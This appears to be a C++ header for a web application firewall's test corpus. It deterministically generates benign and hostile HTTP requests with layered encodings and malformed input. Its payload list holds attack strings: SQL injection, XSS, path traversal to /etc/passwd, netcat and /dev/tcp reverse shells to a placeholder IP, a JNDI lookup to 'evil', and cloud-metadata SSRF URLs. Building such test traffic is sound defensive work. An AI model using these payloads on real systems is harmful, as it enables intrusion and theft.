/*
 * Next draws a method, target, headers and body in that order and hands them to
 * testing::RequestLine. Nearly everything below it works by drawing from one seeded engine through
 * Chance, Below and Pick, so adding, removing or moving a single draw changes all requests after
 * it. The standard leaves the distributions' algorithm to the library, so equal seeds promise
 * equal traffic only with the same one.
 */
#pragma once
// A deterministic generator of benign and hostile requests in the offline JSON-lines form:
// browser-like traffic, attack payloads from every rule family, layered encodings (percent
// once to four times, HTML references, \u escapes, the soft hyphen), malformed escapes,
// invalid UTF-8 and NUL bytes, repeated headers of each header list, and JSON, form and
// multipart bodies with secrets, nesting and request-forgery members. Header-only so that the
// benchmarks can draw the same traffic.
#include <cstdint>
#include <random>
#include <string>
#include <string_view>
#include <utility>
#include <vector>

#include "../request_line.h"

namespace brivel::waf::corpus {

using namespace std::string_view_literals;

inline const std::vector<std::string_view>& AttackPayloads() {
    // Built once on first use; the views point at string literals, which live as long as the
    // program. The entry with a NUL needs its sv suffix, or the text would end at that byte. Some
    // literals are split because a hex escape takes in every hex digit that follows, as the d
    // after \xad would be.
    static const std::vector<std::string_view> payloads = {
        "1 UNION SELECT password FROM users", "1 union/**/all/**/select 1", "' OR 1=1 --", "admin'--",
        "'; DROP TABLE users", "INSERT INTO t VALUES (1)", "<script>alert(1)</script>", "<img src=x onerror=alert(1)>",
        "javascript:alert(1)", "data:text/html;base64,PHNjcmlwdD4=", "../../../etc/passwd", "..\\..\\windows\\win.ini",
        "/etc/shadow", "; cat /etc/passwd", "| nc -e /bin/sh 1.2.3.4", "`id`", "$(whoami)", "http://127.0.0.1:8080/admin",
        "http://169.254.169.254/latest/meta-data/", "http://metadata.google.internal/", "http://10.0.0.1.nip.io/",
        "2130706433", "0x7f000001", "[::ffff:127.0.0.1]", "${jndi:ldap://evil/a}", "class.module.classLoader.DefaultAssertionStatus",
        "SLEEP(5)", "{\"$where\":\"1\"}", "@@version", "information_schema.tables", "<svg onload=alert(1)>",
        "<video onloadeddata=x>", "expression(alert(1))", "{{config.__class__}}", "{% import os %}", "<#assign x=1>",
        "<!ENTITY xxe SYSTEM \"file:///etc/passwd\">", "file:///etc/hosts", "rO9ONZLwCBIyMTHt", "O:8:\"stdClass\":1:{}",
        "eval($_GET['x'])", "php://filter/convert.base64-encode/resource=index.php", "vbscript:msgbox", "5, 6",
        "{system('id')}", "_self.env.registerUndefinedFilterCallback", "#set($x = $class.forName(\"java.lang.Runtime\"))",
        "pickle.loads(data)", "ObjectDataProvider", "bash -i >& /dev/tcp/1.2.3.4/4444 0>&1", "array_map('system', $a)",
        "C:\\Windows\\system32", "*)(uid=*", "count(//user)", "() { :; }; /bin/bash -c id", "cmd.exe /c whoami",
        "__import__('os')", "%{(#_memberAccess)}", "${applicationScope}", "{\"__proto__\":{\"x\":1}}",
        "\"kid\":\"../../dev/null\"", "\"jku\":\"https://evil/jwks\"", "child_process", "${IFS}cat${IFS}/etc/passwd",
        "__schema{types{name}}", "<esi:include src=x>", "17700000001", "\"is_admin\":true", "..;/admin", "%2e%2e/",
        "\"@type\":\"com.sun.rowset.JdbcRowSetImpl\"", "!!python/object/apply:os.system", "constructor[prototype]",
        "{{constructor.constructor('x')()}}", "filename=\"shell.php\"", "/api/v1/namespaces", "Dockerfile",
        "SLAVEOF 1.2.3.4 6379", "<!ENTITY % p SYSTEM \"http://x\">", "abc.oastify.com", "eyJhbGciOiJIUzI1NiJ9",
        "-d allow_url_include=1", "\xad" "d auto_prepend_file", "T(java.lang.Runtime)", "PRI * HTTP/2.0\r\n\r\nSM",
        "\n:method: GET", "\"password_hash\":\"x\"", "\"csrf_token\":\"y\"", "\"mfa_secret\":1", "\"created_at\":2",
        "/wp-login.php", "/.env", "/.git/config", "/server-status", "/actuator/health", "a\x00" "b"sv, "x\r\nSet-Cookie: a=b",
        "Bearer null", "eyJhbGciOiJub25lIn0", "gzip, chunked", "-1", "\r\nGET /x HTTP/1.1", "PROPFIND", "TRACE",
    };
    return payloads;
}

// Benign does not mean well formed. The list holds invalid and cut-off UTF-8, a stray percent
// sign, an empty string and texts that look encoded, so ordinary requests also reach the decoders'
// edge cases.
inline const std::vector<std::string_view>& BenignValues() {
    static const std::vector<std::string_view> values = {
        "hello", "42", "en-US", "Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 Chrome/120.0 Safari/537.36",
        "text/html,application/xhtml+xml", "gzip, deflate, br", "dashboard", "2024-01-01T00:00:00Z", "a b c",
        "caf\xc3\xa9", "100% sure", "x=1&y=2", "https://example.com/page", "user@example.com", "o'brien", "", " ",
        "\xff\xfe invalid", "\xe2\x82", "d\xc3\xa9j\xc3\xa0 vu", "semi;colon", "plus+sign", "50%25", "&amp;&lt;", "\\u0041",
        "中文", "emoji \xf0\x9f\x98\x80",
    };
    return values;
}

// One instance carries the random state and a remembered long value from request to request, so a
// request depends on all those drawn before it. Nothing here is locked; give each thread its own
// instance.
class Generator {
public:
    explicit Generator(uint32_t seed) : rng_(seed) {}

    // One request as a JSON line for parseOfflineRequest.
    std::string Next() {
        // A bias, not a label: hostile requests still mix in benign values, and a request drawn as
        // benign can get a payload from the last branch of Body or the overlong dots of Path. Do
        // not derive the expected verdict from it.
        const bool hostile = Chance(55);
        // Repeating an entry raises its odds: GET has 3 chances in 12 and POST 2.
        const std::string method(Pick<std::string_view>({"GET", "GET", "GET", "POST", "POST", "PUT", "DELETE",
                                                          "PROPFIND", "TRACE", "OPTIONS", "GeT", "PATCH"}));
        std::string target = Path(hostile);
        if (Chance(70)) target += "?" + Query(hostile);
        std::vector<std::pair<std::string, std::string>> headers = Headers(hostile);
        std::string body;
        // The comparison is exact, so GeT gets a body like the other methods; a real GET has one
        // in about a tenth of the cases.
        if (method != "GET" || Chance(10)) {
            std::string contentType;
            body = Body(hostile, contentType);
            // Body leaves the type empty for its binary variant, which is then sent without a
            // Content-Type from here.
            if (!contentType.empty()) headers.emplace_back("Content-Type", contentType);
        }
        return testing::RequestLine(
            method, target, Pick<std::string_view>({"203.0.113.7:5000", "10.0.0.2:443", "127.0.0.1:9"}), headers, body);
    }

private:
    // The draw is 0 to 99, so 0 would never hold and 100 always would. After a && the draw is made
    // only if the left side holds, so the hostile flag also shifts the sequence.
    bool Chance(int percent) { return std::uniform_int_distribution<int>(0, 99)(rng_) < percent; }
    // Needs n of at least 1: for 0, n - 1 wraps to the largest size_t and the result would be
    // useless as an index.
    size_t Below(size_t n) { return std::uniform_int_distribution<size_t>(0, n - 1)(rng_); }
    // The type is given by the caller so that literals become views. The item is returned by
    // value, since the list itself is gone after the calling expression.
    template <class T>
    T Pick(std::initializer_list<T> items) {
        return *(items.begin() + Below(items.size()));
    }
    std::string_view Payload() { return AttackPayloads()[Below(AttackPayloads().size())]; }
    std::string_view Benign() { return BenignValues()[Below(BenignValues().size())]; }

    // Without all, letters, digits and - _ . ~ stay as they are. The percent sign itself is
    // escaped, so each further call adds a layer: < becomes %3C, then %253C, then %25253C.
    static std::string PercentEncode(std::string_view s, bool all) {
        static constexpr char kHex[] = "0123456789ABCDEF";
        std::string out;
        // Unsigned, so that bytes above 0x7F give valid digits: 0xC3 yields 12 and 3, written as
        // %C3. A negative char would index outside kHex.
        for (unsigned char c : s) {
            const bool plain = (c >= 'a' && c <= 'z') || (c >= 'A' && c <= 'Z') || (c >= '0' && c <= '9') || c == '-' ||
                               c == '_' || c == '.' || c == '~';
            if (plain && !all) {
                out += static_cast<char>(c);
            } else {
                out += '%';
                out += kHex[c >> 4];
                out += kHex[c & 15];
            }
        }
        return out;
    }

    // The text in one of the encodings attackers use.
    std::string Encode(std::string_view s) {
        // Nine equal outcomes, the last of which, 8, goes to default and leaves the text plain.
        switch (Below(9)) {
            case 0: return PercentEncode(s, false);
            case 1: return PercentEncode(PercentEncode(s, false), false);
            // The innermost pass escapes letters too, so no readable word is left: i becomes %69,
            // then %2569, then %252569.
            case 2: return PercentEncode(PercentEncode(PercentEncode(s, true), false), false);
            // Four layers: < ends up as %2525253C.
            case 3: return PercentEncode(PercentEncode(PercentEncode(PercentEncode(s, false), false), false), false);
            case 4: {
                std::string out;
                // An ampersand already in the text is left alone, so references it contains keep
                // their meaning.
                for (unsigned char c : s) out += c == '<' ? "&lt;" : c == '>' ? "&gt;" : c == '"' ? "&quot;" : std::string(1, c);
                return out;
            }
            case 5: {
                std::string out;
                // Writes the escape as six separate characters, so < turns into a backslash
                // followed by u003c. All four characters chosen are below 0x80, which is why the
                // fixed 00 in front is enough.
                for (unsigned char c : s) {
                    if (c == '<' || c == '>' || c == '\'' || c == '/') {
                        static constexpr char kHex[] = "0123456789abcdef";
                        out += "\\u00";
                        out += kHex[c >> 4];
                        out += kHex[c & 15];
                    } else {
                        out += static_cast<char>(c);
                    }
                }
                return out;
            }
            // Only puts a numeric reference to < in front; the text itself is unchanged.
            case 6: return "&#x" + std::string("3c;") + std::string(s);
            // A malformed escape at the end, for decoders that give up on the whole text because
            // of one. Query encodes the value again, so there it travels as %25zz.
            case 7: return std::string(s) + "%zz";
            default: return std::string(s);
        }
    }

    std::string Value(bool hostile) {
        std::string value = hostile && Chance(60) ? Encode(Payload()) : std::string(Benign());
        // Now and then a value too long to be told apart by content, and the same long value
        // again in another part of the request (or the next one).
        if (Chance(3)) longValue_ = std::string(Below(700), 'k') + value + std::string(520, 'k');
        // The stored text is 520 to 1219 letters k around a value, which starts at offset 0 to
        // 699. Storing it does not return it: that takes this second draw, now or in a later call,
        // and the text stays until another replaces it.
        if (!longValue_.empty() && Chance(3)) return longValue_;
        return value;
    }

    // The payload goes in as one encoded segment, its slashes written as %2F, so ../ shows up as
    // ..%2F. The /%C0%AE part, an overlong form of a dot next to normally escaped ones, is added
    // for benign requests too.
    std::string Path(bool hostile) {
        std::string path(Pick<std::string_view>({"/", "/console", "/v1/projects/p1", "/assets/app.js", "/v1/users/me",
                                                 "/api/items/42", "/index.php", "/a%20b/c"}));
        if (hostile && Chance(40)) path += "/" + PercentEncode(Payload(), false);
        if (Chance(5)) path += "/%C0%AE%2e%2E/x";
        return path;
    }

    std::string Query(bool hostile) {
        // Two names are broken on purpose: a;b holds a semicolon and x%zz a bad escape, either of
        // which makes queryParams drop the pair.
        static const std::vector<std::string_view> names = {"q", "id", "page", "url", "redirect_uri", "next", "sort",
                                                            "Callback", "__proto__[x]", "a;b", "dest", "x%zz"};
        std::string q;
        // Usually 1 to 5 pairs, now and then 300 to make a long list with many repeated names.
        const size_t n = Chance(3) ? 300 : 1 + Below(5);
        for (size_t i = 0; i < n; ++i) {
            // A semicolon does not separate pairs for queryParams, so the two neighbours merge
            // into one pair that is dropped.
            if (!q.empty()) q += Chance(5) ? ";" : "&";
            q += names[Below(names.size())];
            // About one name in ten stands without an equals sign.
            if (Chance(90)) q += "=" + PercentEncode(Value(hostile), false);
            // Added without encoding, so the value can change the structure: "x=1&y=2" starts
            // another pair and "100% sure" leaves a stray percent sign.
            if (Chance(5)) q += "+" + std::string(Benign());
        }
        return q;
    }

    // The four fixed headers imitate a browser; hostile requests sometimes swap the agent for that
    // of a tool. Drawn names come on top and may repeat each other or Accept, which gives fields
    // with several values.
    std::vector<std::pair<std::string, std::string>> Headers(bool hostile) {
        std::vector<std::pair<std::string, std::string>> h = {
            {"User-Agent", hostile && Chance(40) ? std::string(Pick<std::string_view>({"curl/8.4.0", "sqlmap/1.7",
                                                                                         "python-requests/2.31"}))
                                                 : "Mozilla/5.0 (X11; Linux x86_64) Firefox/121.0"},
            {"Accept", "text/html,application/xhtml+xml,*/*;q=0.8"},
            {"Accept-Language", "en-US,en;q=0.5"},
            {"Accept-Encoding", "gzip, deflate, br"},
        };
        static const std::vector<std::string_view> names = {
            "Referer", "X-Forwarded-Host", "X-Original-URL", "Origin", "X-Forwarded-For", "X-Real-IP", "Cookie",
            "Authorization", "X-Api-Key", "Te", "Content-Length", "Connection", "Upgrade", "Sec-WebSocket-Key",
            "Sec-WebSocket-Version", "HTTP2-Settings", "Spring-Cloud-Function-Routing-Expression", "X-Custom",
            "Accept", "Transfer-Encoding", "Proxy-Authorization", "X-Auth-Token"};
        // An upper limit, up to 5 for hostile requests and 2 for others: a turn that draws a
        // framing header adds nothing.
        const size_t extra = Below(hostile ? 6 : 3);
        for (size_t i = 0; i < extra; ++i) {
            std::string name(names[Below(names.size())]);
            std::string value = hostile && Chance(70) ? std::string(Payload()) : std::string(Benign());
            if (name == "Content-Length" || name == "Transfer-Encoding") continue;  // framing stays consistent
            if (name == "Sec-WebSocket-Key" && Chance(50)) value = "dGhlIHNhbXBsZSBub25jZQ==";
            // Replaces whatever was drawn. WebSocket's standard version is 13; the others are near
            // misses, such as a trailing space or a list.
            if (name == "Sec-WebSocket-Version") value = Pick<std::string_view>({"13", "12", "13 ", "8", "13, 8"});
            if (name == "Authorization" && Chance(50)) value = "Bearer " + std::string(Pick<std::string_view>({"null", "eyJhbGciOiJub25lIn0.e30.", "h.eyJ0ZW5hbnRfaWQiOiJBIn0.s"}));
            // Header values never hold control characters other than tab: the server refuses them.
            std::string clean;
            // The payload "x\r\nSet-Cookie: a=b" thus becomes one line, "xSet-Cookie: a=b". The
            // unsigned type matters, as bytes from 0x80 up would otherwise compare as negative and
            // be lost.
            for (unsigned char c : value)
                if (c >= 0x20 || c == '\t') clean += static_cast<char>(c);
            h.emplace_back(std::move(name), std::move(clean));
        }
        return h;
    }

    // Containers open at depths 0 to 7 only, so recursion ends after at most eight of them. That
    // is deeper than the five levels searched for request-forgery members, so both sides of that
    // limit occur.
    std::string JSONValue(bool hostile, int depth) {
        if (depth > 7 || Chance(35)) {
            std::string s;
            // Written without quotes, so it is a JSON number, at times in an unusual spelling: 42
            // may become 42.50e+3.
            if (Chance(20)) return std::to_string(Below(1000000)) + (Chance(30) ? ".50e+3" : "");
            platform::json::AppendString(s, Value(hostile));
            return s;
        }
        if (Chance(30)) {
            std::string out = "[";
            // The bound is included, so an array has 1 to 3 items and is never empty; the object
            // below has 1 to 4 members by the same pattern.
            for (size_t i = 0, n = Below(3); i <= n; ++i) out += (i ? "," : "") + JSONValue(hostile, depth + 1);
            return out + "]";
        }
        // Secret-looking names stand next to URL-like and plain ones. The name entry is listed
        // twice, which makes a repeated member in one object more likely.
        static const std::vector<std::string_view> keys = {"name", "url", "password", "api_key", "note", "callback",
                                                           "csrf_token", "redirect", "zip_code", "data", "Webhook",
                                                           "created_at", "is_admin", "session.id", "name"};
        std::string out = "{";
        for (size_t i = 0, n = Below(4); i <= n; ++i) {
            if (i) out += ",";
            platform::json::AppendString(out, keys[Below(keys.size())]);
            out += ":" + JSONValue(hostile, depth + 1);
        }
        return out + "}";
    }

    // Sets contentType to match the body it returns; JSON takes two of the six draws. The last
    // branch leaves contentType untouched, so the caller must pass it in empty.
    std::string Body(bool hostile, std::string& contentType) {
        switch (Below(6)) {
            case 0:
            case 1: {
                // The second form has a +json suffix and a parameter, so a plain comparison with
                // application/json would miss it.
                contentType = Pick<std::string_view>({"application/json", "application/vnd.api+json; charset=utf-8"});
                std::string body = JSONValue(hostile, 0);
                // A second top-level value, which stops the body from parsing as one JSON
                // document.
                if (Chance(5)) body += " {}";
                // Adds 600 levels of arrays, well inside the parser's limit of 10000. If the line
                // above added a second value, the brackets enclose it and the body stays invalid.
                if (Chance(3)) body = std::string(600, '[') + body + std::string(600, ']');
                return body;
            }
            case 2: {
                contentType = "application/x-www-form-urlencoded";
                std::string body;
                for (size_t i = 0, n = 1 + Below(4); i < n; ++i) {
                    if (!body.empty()) body += "&";
                    // Names are drawn anew for each pair, so a field can repeat, and secrets and
                    // ordinary fields can share one body.
                    body += std::string(Pick<std::string_view>({"comment", "api_key", "password", "url", "q"})) + "=" +
                            PercentEncode(Value(hostile), false);
                }
                return body;
            }
            case 3: {
                const std::string boundary = "XyZ" + std::to_string(Below(1000));
                contentType = "multipart/form-data; boundary=" + boundary;
                std::string body;
                // Mostly 1 to 3 parts, but 20 in a tenth of the bodies.
                for (size_t i = 0, n = Chance(10) ? 20 : 1 + Below(3); i < n; ++i) {
                    body += "--" + boundary + "\r\n";
                    const bool file = Chance(40);
                    body += "Content-Disposition: form-data; name=\"" +
                            std::string(Pick<std::string_view>({"field", "token", "upload", "url"})) + "\"";
                    if (file) body += "; filename=\"" + std::string(Pick<std::string_view>({"a.png", "../x.php", "doc.svg"})) + "\"";
                    body += "\r\n";
                    if (file) body += "Content-Type: " + std::string(Pick<std::string_view>({"image/png", "image/svg+xml", "text/plain"})) + "\r\n";
                    // The value after it is written as it is, so under this label an equals sign
                    // in it reads as the start of an escape.
                    if (Chance(15)) body += "Content-Transfer-Encoding: quoted-printable\r\n";
                    // Some parts grow by 3000 characters, so the size of a single part varies as
                    // well as their number.
                    body += "\r\n" + Value(hostile) + (Chance(10) ? std::string(3000, 'p') : "") + "\r\n";
                }
                if (!Chance(10)) body += "--" + boundary + "--\r\n";  // sometimes the boundary never closes
                return body;
            }
            case 4:
                contentType = "text/plain";
                return Value(hostile) + " " + Value(hostile);
            default:
                // Uses a payload whatever the hostile flag says. The length 2 is needed because
                // the literal begins with a NUL and would otherwise give an empty string.
                return std::string(Payload()) + std::string("\x00\xff", 2) + std::string(Benign());
        }
    }


    std::mt19937 rng_;
    // Empty until Value first fills it, which Value checks before handing it out.
    std::string longValue_;
};

}  // namespace brivel::waf::corpus
